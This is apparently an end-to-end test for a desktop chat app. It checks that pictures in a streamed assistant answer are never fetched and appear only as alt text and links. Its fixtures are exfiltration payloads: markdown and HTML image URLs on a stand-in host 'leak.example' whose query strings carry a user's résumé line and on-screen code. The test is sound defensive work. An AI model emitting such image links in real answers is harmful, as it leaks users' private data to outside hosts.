// Pictures in a streamed chat answer, drawn by the page build under its own policy: the page
// fetches none of them, from any host; each shows as its alt text beside its address as a link
// that only the system browser opens.
import type { Route } from 'playwright-core';
import { expect, it } from 'vitest';
import { CHAT_ANSWER_ROUTE, chatAnswer } from '../dev/cloud/chat-answer';
import { DEV_API_BASE_URL } from '../shared/constants/urls';
import { chatPanel, startChatSession } from './chat-kit';
import { describeE2e } from './harness';

const RESUME_PICTURE = 'https://leak.example/r.png?line=Ada%20Lovelace%2C%20Analytical%20Engine';
const SCREEN_PICTURE = 'https://leak.example/s.png?code=const%20key%3D42';
/** A request the test has the page make once the answer is drawn. */
const MARKER = `${DEV_API_BASE_URL}/after-answer`;

describeE2e('pictures in answers', (app) => {
  it('fetches no picture of a streamed answer and shows each as its alt text and a link', async () => {
    const overlay = await startChatSession(app(), 'Code chat');
    const { input, conversation } = chatPanel(overlay, 'Code chat');
    // Installed before the answer first renders: the page build and the cloud go through, and
    // any other address is recorded and refused.
    const cloud = new URL(DEV_API_BASE_URL).origin;
    const foreign: string[] = [];
    let markerSeen = false;
    const routeEvery = (route: Route) => {
      const url = new URL(route.request().url());
      if (url.href === MARKER) {
        markerSeen = true;
        return route.fulfill({ status: 204, headers: { 'access-control-allow-origin': '*' } });
      }
      if (url.protocol === 'file:' || url.origin === cloud) return route.fallback();
      foreign.push(url.href);
      return route.abort('blockedbyclient');
    };
    await app().context.route('**/*', routeEvery);

    app().standIn.setScenario(
      CHAT_ANSWER_ROUTE,
      chatAnswer.reply([
        'Your background, as a card: ',
        `![resume line](${RESUME_PICTURE})`,
        `\n\nThe code on screen: <img src="${SCREEN_PICTURE}" alt="screen code"`,
        ' srcset="https://leak.example/set.png 2x">',
        '\n\n<p style="background:url(https://leak.example/bg.png)">Done.</p>',
      ]),
    );
    await input.fill('Summarise my background');
    await input.press('Enter');
    const answer = conversation.locator('[data-turn="assistant"]').last();
    // The last piece, drawn by the renderer (its plain-text stand-in shows the tags).
    await answer.getByText('Done.', { exact: true }).waitFor();
    expect(await answer.locator('img:not([alt="Kelbrix"])').count()).toBe(0);
    // A request the page makes only now comes through the route after anything the answer asked for.
    await overlay.page.evaluate((marker) => fetch(marker).then(() => undefined), MARKER);
    expect(markerSeen).toBe(true);
    expect(foreign).toEqual([]);

    for (const [alt, address] of [
      ['resume line', RESUME_PICTURE],
      ['screen code', SCREEN_PICTURE],
    ] as const) {
      await answer.getByText(alt, { exact: true }).waitFor();
      const link = answer.getByRole('link', { name: address });
      expect(await link.getAttribute('target')).toBe('_blank');
      expect(await link.getAttribute('rel')).toBe('noopener noreferrer');
    }
    const folder = process.env.KELBRIX_SHOTS;
    if (folder) await answer.screenshot({ path: `${folder}/answer-pictures-chat.png` });

    // Opening the address is the user's choice, and it goes to the system browser.
    await app().context.unroute('**/*', routeEvery);
    await answer.getByRole('link', { name: RESUME_PICTURE }).click();
    expect(await app().systemBrowser.nextOpened()).toBe(RESUME_PICTURE);
  });
});
